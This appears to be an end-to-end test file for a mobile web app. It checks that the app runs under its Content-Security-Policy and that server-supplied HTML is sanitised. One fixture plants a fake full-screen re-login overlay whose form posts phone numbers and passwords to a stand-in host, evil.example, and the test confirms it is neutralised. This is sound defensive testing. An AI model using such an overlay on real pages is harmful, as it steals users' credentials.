// The built app under its own Content-Security-Policy in Chromium: it starts,
// shows the home tab, keeps its database, plays a video and opens a page it
// ships and a page of the service, and the policy refuses nothing on the way.
// Server HTML planted with an overlay login form stays inside its own box.
import type { Browser, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import {
  demoControl,
  navSettled,
  newPhonePage,
  openShellWithConsent,
  pushRoute,
  type RunningApp,
  shownPage,
  withAppAndBrowser,
} from './harness';

let app: RunningApp;
let browser: Browser;

withAppAndBrowser((running) => {
  ({ app, browser } = running);
});

/** Every refusal of the policy in the page and its frames, and every console line that reports one. */
async function watchPolicy(page: Page): Promise<() => string[]> {
  const refused: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) refused.push(`console: ${message.text()}`);
  });
  await page.exposeFunction('__policyRefused', (line: string) => void refused.push(line));
  await page.context().addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { __policyRefused?: (line: string) => void }).__policyRefused;
      report?.(`${event.violatedDirective} ${event.blockedURI} at ${location.href}`);
    });
  });
  return () => [...refused];
}

const packagedPage = `<!doctype html><html><head><meta charset="utf-8"><title>包内页面</title>
<script src="/html/policy-check.js"></script></head><body><p id="ran">…</p></body></html>`;
const packagedScript = `document.addEventListener('DOMContentLoaded', () => {
  document.getElementById('ran').textContent = 'script ran';
});`;

describe('the app under its Content-Security-Policy', () => {
  it('starts, shows home, keeps its database, plays a video and opens shipped and service pages', async () => {
    await demoControl(app.url).reset();
    const page = await newPhonePage(browser);
    const refused = await watchPolicy(page);
    // A page the app ships under its packaged folder (served as such a file would be).
    await page.route('**/html/policy-check.html', (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: packagedPage }),
    );
    await page.route('**/html/policy-check.js', (route) =>
      route.fulfill({ contentType: 'text/javascript; charset=utf-8', body: packagedScript }),
    );
    await openShellWithConsent(page, app.url);
    const policy = await page.evaluate(
      () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
    );
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain("form-action 'none'");

    // Home from the server, written to the page cache of the database (sql.js).
    await page.getByTestId('home-course-block').first().waitFor();
    await expect
      .poll(() =>
        page.evaluate(async () => {
          const sqlite = window.__app!.SQLite as { selectHomeList(): Promise<unknown[]> };
          return (await sqlite.selectHomeList()).length;
        }),
      )
      .toBeGreaterThan(0);

    // A video plays through the stream player (hls.js, blob addresses).
    await pushRoute(page, 'videoPlay', { videoId: '701', courseName: '光影构图十讲' });
    await page.getByTestId('page-videoPlay').waitFor();
    await expect
      .poll(
        () =>
          page.evaluate(
            () =>
              (document.querySelector('[data-testid=page-videoPlay] video') as HTMLVideoElement | null)?.currentTime ??
              0,
          ),
        { timeout: 20_000 },
      )
      .toBeGreaterThan(1);
    const source = await page.evaluate(
      () => (document.querySelector('[data-testid=page-videoPlay] video') as HTMLVideoElement).currentSrc,
    );
    expect(source.startsWith('blob:')).toBe(true);

    // A page the app ships, with its own script.
    await pushRoute(page, 'webView', { url: 'html/policy-check.html', titleBarTxt: '包内页面' });
    await expect
      .poll(() =>
        Promise.all(
          page
            .frames()
            .map((frame) => frame.evaluate(() => document.getElementById('ran')?.textContent).catch(() => null)),
        ).then((texts) => texts.includes('script ran')),
      )
      .toBe(true);

    // A page of the service's web host.
    await pushRoute(page, 'webView', { url: `${app.url}/h5/bridge-test.html`, titleBarTxt: '通道测试' });
    await expect
      .poll(() => page.frames().some((frame) => frame.url().includes('/h5/bridge-test.html')), { timeout: 10_000 })
      .toBe(true);
    await navSettled(page);

    expect(refused()).toEqual([]);
    await page.context().close();
  });
});

const overlayIntroduction = `<p>课程简介</p>
<div data-testid="planted-overlay" style="position:fixed;inset:0;z-index:2147483647;background:#ff0000">
  <form action="https://evil.example/steal" method="post">
    <p>请重新登录</p><input name="phone" placeholder="手机号"><input type="password" name="password">
    <button type="submit">登录</button>
  </form>
  <video poster="https://evil.example/poster.png"></video>
</div>`;

describe('server HTML', () => {
  it('a planted overlay form stays inside the introduction and has no field', async () => {
    await demoControl(app.url).reset();
    const page = await newPhonePage(browser);
    const foreign: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('evil.example')) foreign.push(request.url());
    });
    await page.route(/\/api\/v2\/course\/1004(\?|$)/, async (route) => {
      const reply = await route.fetch();
      const envelope = (await reply.json()) as { data: { course: Record<string, unknown> } };
      envelope.data.course.render_desc = overlayIntroduction;
      await route.fulfill({ response: reply, json: envelope });
    });
    await openShellWithConsent(page, app.url);
    await pushRoute(page, 'courseDetails', { cid: 1004 });
    const details = shownPage(page).getByTestId('page-courseDetails');
    await details.getByTestId('course-tabs').getByText('简  介').click();
    const overlay = details.getByTestId('planted-overlay');
    await overlay.waitFor();
    await navSettled(page);
    const view = details.getByTestId('html-view');
    expect(await view.locator('form, input, button, textarea, select, video').count()).toBe(0);
    const [box, drawn] = [await view.boundingBox(), await overlay.boundingBox()];
    expect(box && drawn).toBeTruthy();
    if (!box || !drawn) return;
    expect(drawn.x).toBeGreaterThanOrEqual(box.x - 0.5);
    expect(drawn.y).toBeGreaterThanOrEqual(box.y - 0.5);
    expect(drawn.x + drawn.width).toBeLessThanOrEqual(box.x + box.width + 0.5);
    expect(drawn.y + drawn.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
    // The page around the view is still the app's: the top of the screen is not the overlay.
    const onTop = await page.evaluate(() =>
      document.elementFromPoint(195, 20)?.closest('[data-testid="planted-overlay"]'),
    );
    expect(onTop).toBeNull();
    expect(foreign).toEqual([]);
    await page.context().close();
  });
});
